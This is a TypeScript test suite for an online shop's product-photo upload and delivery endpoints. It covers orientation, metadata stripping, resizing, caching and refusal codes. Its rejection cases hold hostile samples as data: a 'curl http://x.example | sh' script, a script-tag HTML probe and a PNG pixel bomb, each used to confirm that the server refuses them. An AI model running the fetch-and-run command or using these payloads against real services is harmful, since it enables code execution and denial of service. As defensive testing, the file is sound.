/*
 * Tests a product's photo from upload to delivery: what staff may send, what the database keeps,
 * and what the catalog and the picture's address then serve. The pictures are made in code, mostly
 * from flat colours, so that a kept JPEG can be judged by a few of its pixels. Each test gets a
 * new shop and an owner's token in the shared `shop` and `owner`, which the helpers read when
 * called. Most tests send a file and then compare the reply with the stored rows, the catalog or
 * the served picture.
 */
import zlib from 'node:zlib';
import sharp from 'sharp';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { Catalog } from '@tarovi/contract';
import { PHOTO_MAX_BYTES } from '@tarovi/contract/shop-admin';
import { productPicture } from '../pictures/paths';
import { NO_SUCH_PRODUCT, NOT_A_PICTURE, NOT_STILL, TOO_MANY_PIXELS } from '../services/photos';
import { openTestShop, type TestShop } from '../test-support';
import { TOO_LARGE, WRONG_TYPE } from './staff-photos';

const KEY = 'counter-key-for-tests';
const PRODUCT = 'atta-malwa-5kg';
/**
 * In each colour one channel stands far above the other two, so `coloursAt` still names it after
 * JPEG has shifted the values a little. Red is 224, 16, 16, against limits of above 180 and below
 * 80.
 */
const RED = '#e01010';
const BLUE = '#1020e0';
const GREEN = '#10c020';

let shop: TestShop;
let owner: string;
beforeEach(async () => {
  shop = await openTestShop({ dispatchSim: false, staffKey: KEY });
  owner = await shop.signInOwner(KEY);
});
afterEach(() => shop.app.close());

/**
 * Sends the bytes as they are under whatever content type a test names, even a wrong one. The
 * defaults are evaluated at each call, so `owner` is the token of the current test's shop.
 */
const upload = (file: Buffer | string, type: string, { id = PRODUCT, token = owner } = {}) =>
  shop.app.inject({
    method: 'PUT',
    url: `/api/staff/catalog/products/${id}/photo`,
    headers: { authorization: `Bearer ${token}`, 'content-type': type },
    payload: file,
  });
const remove = (id = PRODUCT, token = owner) =>
  shop.call('DELETE', `/api/staff/catalog/products/${id}/photo`, { token });

/** What the database holds of the product's photo: the one it shows, every photo kept, and its log. */
async function stored(id = PRODUCT) {
  const { db } = shop.app.shop;
  // The photos are read for the whole shop, not just for `id`, so a row left behind under any
  // product shows up. Changes come in the order of their ids, which lets tests compare the log as
  // a list.
  const [product, photos, changes] = await Promise.all([
    db.selectFrom('products').select('photo').where('id', '=', id).executeTakeFirstOrThrow(),
    db.selectFrom('product_photos').select(['id', 'product_id', 'width', 'height']).execute(),
    db
      .selectFrom('product_changes')
      .select(['what', 'by'])
      .where('product_id', '=', id)
      .orderBy('id')
      .execute(),
  ]);
  return { photo: product.photo, photos, changes };
}

/**
 * Returns the ETag with the image address, so a test can tell whether a client holding the old
 * catalog would learn of a change.
 */
async function catalogNow() {
  const reply = await shop.call('GET', '/api/catalog');
  const catalog: Catalog = reply.json();
  return { etag: reply.headers.etag, image: catalog.products.find((p) => p.id === PRODUCT)?.image };
}

/** A pack as it stands on the shelf, taller than wide: its top half red, its bottom half blue. */
const uprightPack = () =>
  sharp({ create: { width: 600, height: 900, channels: 3, background: RED } })
    .composite([
      { input: { create: { width: 600, height: 450, channels: 3, background: BLUE } }, top: 450, left: 0 },
    ])
    .png()
    .toBuffer();

/**
 * The same pack as a phone saves it: the sensor's pixels lying on their side with EXIF orientation
 * 6 to stand them up, the place it was taken, the camera's make and a colour profile.
 */
async function phonePhoto(): Promise<Buffer> {
  // Turning the 600 × 900 pack by 270° stores it as 900 × 600 with red on the left. Orientation 6
  // asks a viewer for another 90° clockwise, which completes the circle and puts red on top again.
  // Code that ignored the tag would keep the pack lying on its side. `withMetadata` also attaches
  // the colour profile that the test expects to be gone later.
  return sharp(await uprightPack())
    .rotate(270)
    .jpeg()
    .withMetadata({ orientation: 6 })
    .withExifMerge({
      IFD0: { Make: 'Phone' },
      IFD3: { GPSMapDatum: 'WGS-84', GPSLatitudeRef: 'N', GPSLatitude: '23/1 16/1 4/1' },
    })
    .toBuffer();
}

/** A transparent PNG, wider than high, with a green square in its middle. */
const transparentPng = () =>
  sharp({ create: { width: 300, height: 200, channels: 4, background: { r: 0, g: 0, b: 0, alpha: 0 } } })
    .composite([
      { input: { create: { width: 100, height: 100, channels: 3, background: GREEN } }, top: 50, left: 100 },
    ])
    .png()
    .toBuffer();

/**
 * Noise compresses badly, which keeps this file well above the 20,000 bytes where one test cuts it
 * short. A flat colour of this size could fit below that, and the cut would remove nothing.
 */
const noisyJpeg = () =>
  sharp({
    create: {
      width: 400,
      height: 400,
      channels: 3,
      background: '#808080',
      noise: { type: 'gaussian', mean: 128, sigma: 30 },
    },
  })
    .jpeg()
    .toBuffer();

/** A tiny PNG whose header claims 20,000 × 20,000 pixels: 1.2 GB once decoded. */
function pixelBomb(): Buffer {
  // Builds one PNG chunk: length, type, data, checksum. The length counts the data alone, while
  // the CRC covers type and data together. `framing` holds both numbers, and its two halves go on
  // either side of `body`. With a wrong CRC the file could be refused as broken rather than for
  // its size.
  const chunk = (type: string, data: Buffer) => {
    const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
    const framing = Buffer.alloc(8);
    framing.writeUInt32BE(data.length, 0);
    framing.writeUInt32BE(zlib.crc32(body), 4);
    return Buffer.concat([framing.subarray(0, 4), body, framing.subarray(4)]);
  };
  // Width and height take four bytes each, followed by bit depth 8 and colour type 2, which is
  // RGB; the last three bytes stay 0. At three bytes a pixel, 20,000 × 20,000 comes to 1.2 billion
  // bytes.
  const header = Buffer.alloc(13);
  header.writeUInt32BE(20_000, 0);
  header.writeUInt32BE(20_000, 4);
  header.set([8, 2], 8);
  // The image data is only 1,000 bytes before compression, far short of what the header claims.
  // The expected answer is about too many pixels, so the refusal has to rest on the header and not
  // on a failed decode.
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('IDAT', zlib.deflateSync(Buffer.alloc(1000))),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

async function animatedWebp(): Promise<Buffer> {
  const frame = (background: string) =>
    sharp({ create: { width: 64, height: 64, channels: 3, background } })
      .png()
      .toBuffer();
  // `animated` makes the two pictures successive frames of one file; without it, `join` would lay
  // them out as a single still picture.
  return sharp([await frame(RED), await frame(BLUE)], { join: { animated: true } })
    .webp()
    .toBuffer();
}

/** The colour at each point, by name, as far as these fixtures' colours go. */
async function coloursAt(jpeg: Buffer, points: [number, number][]): Promise<string[]> {
  // Raw output is rows of pixels with their channels side by side, so a point's offset is (y ×
  // width + x) × channels. In an 800-wide RGB picture, [400, 40] starts at (32,000 + 400) × 3 =
  // 97,200.
  const { data, info } = await sharp(jpeg).raw().toBuffer({ resolveWithObject: true });
  return points.map(([x, y]) => {
    const at = (y * info.width + x) * info.channels;
    const [r, g, b] = data.subarray(at, at + 3);
    // The limits are loose because JPEG does not keep colours exactly. A colour outside them comes
    // back as its numbers, so a failed comparison shows what was really there.
    if (r > 225 && g > 225 && b > 225) return 'white';
    if (r > 180 && g < 80 && b < 80) return 'red';
    if (b > 180 && r < 80 && g < 80) return 'blue';
    if (g > 150 && r < 80 && b < 80) return 'green';
    return `rgb(${r} ${g} ${b})`;
  });
}

/** The kept photo as the catalog's address serves it at full size. */
async function keptPhoto(image: string): Promise<Buffer> {
  // Asks without a token and without a width, as the catalog's address stands. Checking the status
  // here stops an error reply from being decoded as a picture.
  const reply = await shop.call('GET', image);
  expect(reply.statusCode).toBe(200);
  return reply.rawPayload;
}

describe('uploading a product’s photo', () => {
  it('keeps a phone’s photo upright and square, without its EXIF, location or colour profile', async () => {
    const photo = await phonePhoto();
    // Checks the fixture before using it. If the sent file had no orientation, location or
    // profile, finding none in the kept one would prove nothing.
    const sent = await sharp(photo).metadata();
    expect([sent.orientation, sent.exif?.toString('latin1').includes('WGS-84'), Boolean(sent.icc)]).toEqual([
      6,
      true,
      true,
    ]);

    const reply = await upload(photo, 'image/jpeg');
    expect(reply.statusCode).toBe(200);
    const { image, hasPhoto } = reply.json();
    expect(hasPhoto).toBe(true);
    expect(image).toMatch(/^\/img\/photo\/[\w-]{22}\.jpg$/);

    // Fitted into 800 × 800, the 600 × 900 pack is about 533 wide, which leaves some 267 columns
    // of white to share between its sides. The points at x 10 and 790 look there, and the two at x
    // 400 look at the pack's top and bottom.
    const kept = await keptPhoto(image);
    const meta = await sharp(kept).metadata();
    expect(meta).toMatchObject({ format: 'jpeg', width: 800, height: 800, space: 'srgb' });
    expect([meta.exif, meta.icc, meta.xmp, meta.orientation]).toEqual([
      undefined,
      undefined,
      undefined,
      undefined,
    ]);
    // Upright: red on top, blue below, and the whole pack fitted in, with white beside it.
    expect(
      await coloursAt(kept, [
        [400, 40],
        [400, 760],
        [10, 400],
        [790, 400],
      ]),
    ).toEqual(['red', 'blue', 'white', 'white']);
    // Cutting the fixed start and the extension off the address leaves the photo's id, which has
    // to match both the product's `photo` and the key of the one row kept.
    const id = image.slice('/img/photo/'.length, -'.jpg'.length);
    expect(await stored()).toEqual({
      photo: id,
      photos: [{ id, product_id: PRODUCT, width: 800, height: 800 }],
      changes: [{ what: 'Photo added', by: 'Owner' }],
    });
  });

  /** A JPEG padded after its end to exactly the most an upload may be. */
  const fullSizeJpeg = async () => {
    // JPEG decoders stop at the end marker, so the zeros after it change the file's size but not
    // its picture. Subtracting the JPEG's own length makes the total exactly `PHOTO_MAX_BYTES`,
    // the last size that must pass.
    const jpeg = await noisyJpeg();
    return Buffer.concat([jpeg, Buffer.alloc(PHOTO_MAX_BYTES - jpeg.length)]);
  };
  // Larger than 800 both ways, it shrinks by 800/1200 to about 800 × 667. That leaves 133 rows of
  // white to make a square, and the point [400, 10] looks for them.
  const wideWebp = () =>
    sharp({ create: { width: 1200, height: 1000, channels: 3, background: BLUE } })
      .webp()
      .toBuffer();

  // Each row gives a name, the content type, a function making the file, the side of the square
  // expected back, and points with their colours. The side is the longer one of the sent picture,
  // up to 800: 300 × 200 gives 300, and 1200 × 1000 gives 800. The JPEG row probes no points,
  // since noise has no named colour; its content type carries a parameter, which must not get it
  // refused.
  it.each<[string, string, () => Promise<Buffer>, number, [number, number, string][]]>([
    [
      'a transparent PNG smaller than a kept photo: on white, never enlarged',
      'image/png',
      transparentPng,
      300,
      [
        [0, 0, 'white'],
        [2, 150, 'white'],
        [150, 150, 'green'],
      ],
    ],
    [
      'a WebP larger than a kept photo',
      'image/webp',
      wideWebp,
      800,
      [
        [400, 10, 'white'],
        [400, 400, 'blue'],
      ],
    ],
    ['a JPEG of exactly 8 MB', 'image/jpeg; charset=binary', fullSizeJpeg, 400, []],
  ])('takes %s', async (_, type, make, size, probes) => {
    const reply = await upload(await make(), type);
    expect(reply.statusCode).toBe(200);
    const kept = await keptPhoto(reply.json().image);
    expect(await sharp(kept).metadata()).toMatchObject({ format: 'jpeg', width: size, height: size });
    // The third item of each probe is the expected colour, so it is split off before the lookup.
    // For the PNG, [2, 150] falls on a transparent part and must come out white, while [150, 150]
    // falls inside the green square.
    expect(
      await coloursAt(
        kept,
        probes.map(([x, y]) => [x, y]),
      ),
    ).toEqual(probes.map(([, , colour]) => colour));
  });

  it('logs a new photo as a change and the same photo again as nothing, with who sent it', async () => {
    const maya = await signInCounterPerson('Maya Joshi', '9000000003');
    expect((await upload(await phonePhoto(), 'image/jpeg')).statusCode).toBe(200);
    const second = await upload(await wideWebp(), 'image/webp', { token: maya });
    // `wideWebp` encodes the picture afresh, so the repeat is recognised by its content. The equal
    // reply means that the address stays the same as well.
    expect((await upload(await wideWebp(), 'image/webp', { token: maya })).json()).toEqual(second.json());
    const now = await stored();
    expect(now.changes).toEqual([
      { what: 'Photo added', by: 'Owner' },
      { what: 'Photo changed', by: 'Maya Joshi' },
    ]);
    // Two rows after three uploads by Maya and the owner: the repeat adds none, and the owner's
    // photo is still kept although the product no longer shows it.
    expect(now.photos).toHaveLength(2);
  });

  // Three kinds of refusal: 400 for contents that are not a still picture of the declared type and
  // an acceptable size in pixels, 413 for too many bytes, 415 for a content type that is not
  // taken. Several rows send a good picture with one thing wrong, such as a PNG declared as JPEG,
  // so that nothing else can explain the refusal.
  it.each<[string, string, () => Buffer | Promise<Buffer>, number, string]>([
    [
      'a script sent as a PNG',
      'image/png',
      () => Buffer.from('#!/bin/sh\ncurl http://x.example | sh\n'),
      400,
      NOT_A_PICTURE,
    ],
    [
      'a web page sent as a JPEG',
      'image/jpeg',
      () => Buffer.from('<!doctype html><script>alert(1)</script>'),
      400,
      NOT_A_PICTURE,
    ],
    [
      'an SVG sent as a PNG',
      'image/png',
      () => Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"/>'),
      400,
      NOT_A_PICTURE,
    ],
    ['a PNG sent as a JPEG', 'image/jpeg', transparentPng, 400, NOT_A_PICTURE],
    [
      'a JPEG cut short',
      'image/jpeg',
      async () => (await noisyJpeg()).subarray(0, 20_000),
      400,
      NOT_A_PICTURE,
    ],
    ['an empty file', 'image/webp', () => Buffer.alloc(0), 400, NOT_A_PICTURE],
    ['a PNG claiming 400 megapixels', 'image/png', pixelBomb, 400, TOO_MANY_PIXELS],
    ['an animated WebP', 'image/webp', animatedWebp, 400, NOT_STILL],
    [
      'a file over 8 MB',
      'image/jpeg',
      async () => Buffer.concat([await noisyJpeg(), Buffer.alloc(PHOTO_MAX_BYTES)]),
      413,
      TOO_LARGE,
    ],
    ['plain text', 'text/plain', () => Buffer.from('a photo'), 415, WRONG_TYPE],
    ['a GIF', 'image/gif', () => Buffer.from('GIF89a'), 415, WRONG_TYPE],
    ['JSON', 'application/json', () => Buffer.from('{"photo":"x"}'), 415, WRONG_TYPE],
    ['a type that is not one', 'image/', noisyJpeg, 415, WRONG_TYPE],
  ])('refuses %s and keeps nothing', async (_, type, make, status, error) => {
    // Taken before the upload because the catalog's ETag is compared too: a refused file must not
    // make clients load the catalog again.
    const before = await catalogNow();
    const reply = await upload(await make(), type);
    expect([reply.statusCode, reply.json()]).toEqual([status, { error }]);
    expect(await stored()).toEqual({ photo: null, photos: [], changes: [] });
    expect(await catalogNow()).toEqual(before);
  });

  it('answers 404 for a product the shop does not have, and 403 to a rider', async () => {
    const photo = await phonePhoto();
    const missing = await upload(photo, 'image/jpeg', { id: 'caviar-100g' });
    expect([missing.statusCode, missing.json()]).toEqual([404, { error: NO_SUCH_PRODUCT }]);
    expect((await remove('caviar-100g')).statusCode).toBe(404);

    // The owner's photo goes in first so that the rider's DELETE has something it could remove. On
    // a product without a photo, an unchanged database would show little.
    expect((await upload(photo, 'image/jpeg')).statusCode).toBe(200);
    const rider = await shop.addRider(owner, 'Sunita Malviya', '9000000002');
    const before = await stored();
    // A different picture from the stored one, because sending the same photo again changes
    // nothing, and an upload wrongly let through would go unnoticed.
    expect((await upload(await wideWebp(), 'image/webp', { token: rider.token })).statusCode).toBe(403);
    expect((await remove(PRODUCT, rider.token)).statusCode).toBe(403);
    expect(await stored()).toEqual(before);
  });
});

describe('the catalog with a photo', () => {
  it('shows the photo in place of the drawing, with a new ETag, and the drawing again once it is removed', async () => {
    const drawn = await catalogNow();
    expect(drawn.image).toBe(productPicture(PRODUCT));

    const { image } = (await upload(await phonePhoto(), 'image/jpeg')).json();
    const withPhoto = await catalogNow();
    expect(withPhoto.image).toBe(image);
    expect(withPhoto.etag).not.toBe(drawn.etag);

    const removed = await remove();
    expect([removed.statusCode, removed.json()]).toEqual([
      200,
      { image: productPicture(PRODUCT), hasPhoto: false },
    ]);
    const again = await catalogNow();
    expect(again.image).toBe(productPicture(PRODUCT));
    // Compared only with the ETag from while the photo was shown. Whether the first ETag comes
    // back is left open.
    expect(again.etag).not.toBe(withPhoto.etag);
    expect((await stored()).changes.map((c) => c.what)).toEqual(['Photo added', 'Photo removed']);
    // An app that loaded the catalog before still finds the photo it was given.
    expect((await shop.call('GET', image)).statusCode).toBe(200);
    // Removing it again changes nothing, and logs nothing.
    expect((await remove()).json()).toEqual({ image: productPicture(PRODUCT), hasPhoto: false });
    expect((await stored()).changes).toHaveLength(2);
  });
});

describe('a photo’s picture', () => {
  it('is sent at the next shared width with ETag and year-long caching, and as a 304 to a client that holds it', async () => {
    const { image } = (await upload(await phonePhoto(), 'image/jpeg')).json();
    // 150 is not one of the shared widths, so the reply is the next one up, 160, and never smaller
    // than asked.
    const reply = await shop.call('GET', `${image}?w=150`);
    expect(reply.statusCode).toBe(200);
    expect(reply.headers).toMatchObject({
      'content-type': 'image/jpeg',
      'cache-control': 'public, max-age=31536000, immutable',
      'cross-origin-resource-policy': 'cross-origin',
      etag: expect.stringMatching(/^"[\w-]{22}"$/),
    });
    expect(await sharp(reply.rawPayload).metadata()).toMatchObject({
      format: 'jpeg',
      width: 160,
      height: 160,
    });
    const etag = reply.headers.etag as string;
    // Asking for 150 or 160 gives the same picture, so the ETag must be the same too.
    expect((await shop.call('GET', `${image}?w=160`)).headers.etag).toBe(etag);

    const held = await shop.call('GET', `${image}?w=160`, { headers: { 'if-none-match': etag } });
    expect([held.statusCode, held.rawPayload.length]).toEqual([304, 0]);
    // The ETag belongs to one width: the one for 160 must not bring a 304 for 320, or the client
    // would go on showing the smaller picture.
    const otherWidth = await shop.call('GET', `${image}?w=320`, { headers: { 'if-none-match': etag } });
    expect(otherWidth.statusCode).toBe(200);
  });

  it('is sent as it is kept when asked for its size or more', async () => {
    const { image } = (await upload(await phonePhoto(), 'image/jpeg')).json();
    // Needs no condition: the shop is new and has had one upload, so there is only one row.
    const { data } = await shop.app.shop.db
      .selectFrom('product_photos')
      .select('data')
      .executeTakeFirstOrThrow();
    const id = image.slice('/img/photo/'.length, -'.jpg'.length);
    // With no width, or with 2000 against a kept 800, the stored bytes must come back unchanged.
    // Comparing whole buffers would catch a second encoding, which a check of the dimensions would
    // miss.
    for (const url of [image, `${image}?w=2000`]) {
      const reply = await shop.call('GET', url);
      expect(reply.rawPayload.equals(data)).toBe(true);
      expect(reply.headers.etag).toBe(`"${id}"`);
    }
  });

  // A malformed address gets 400, while a well-formed one with an unknown id gets 404. Twenty-two
  // letters A fit the form of an id, so those rows reach the lookup. The message is the same for
  // both.
  it.each([
    ['a name that is not a photo’s', '/img/photo/atta.jpg', 400],
    ['another type', '/img/photo/AAAAAAAAAAAAAAAAAAAAAA.png', 400],
    ['a photo the shop does not keep', '/img/photo/AAAAAAAAAAAAAAAAAAAAAA.jpg', 404],
    ['a photo the shop does not keep, at a width', '/img/photo/AAAAAAAAAAAAAAAAAAAAAA.jpg?w=96', 404],
  ])('is not found for %s', async (_, url, status) => {
    const reply = await shop.call('GET', url);
    expect([reply.statusCode, reply.json()]).toEqual([status, { error: 'There is no such picture.' }]);
  });
});

/** Adds a person at the counter as the owner, and signs them in through their own code. */
async function signInCounterPerson(name: string, phone: string): Promise<string> {
  const added = await shop.call('POST', '/api/staff/people', {
    token: owner,
    body: { name, phone, role: 'counter' },
  });
  // Throws with the reply's body, so a failed setup says why. Otherwise it would surface later as
  // a puzzling refusal of an undefined token.
  if (added.statusCode !== 200) throw new Error(`adding failed: ${added.body}`);
  // The test shop returns the code in its reply as `devOtp`, so the sign-in can be finished
  // without reading a message.
  const { devOtp } = (await shop.call('POST', '/api/staff/sign-in/code', { body: { phone } })).json();
  const reply = await shop.call('POST', '/api/staff/sign-in/verify', { body: { phone, code: devOtp } });
  if (reply.statusCode !== 200) throw new Error(`sign-in failed: ${reply.body}`);
  return reply.json().token;
}
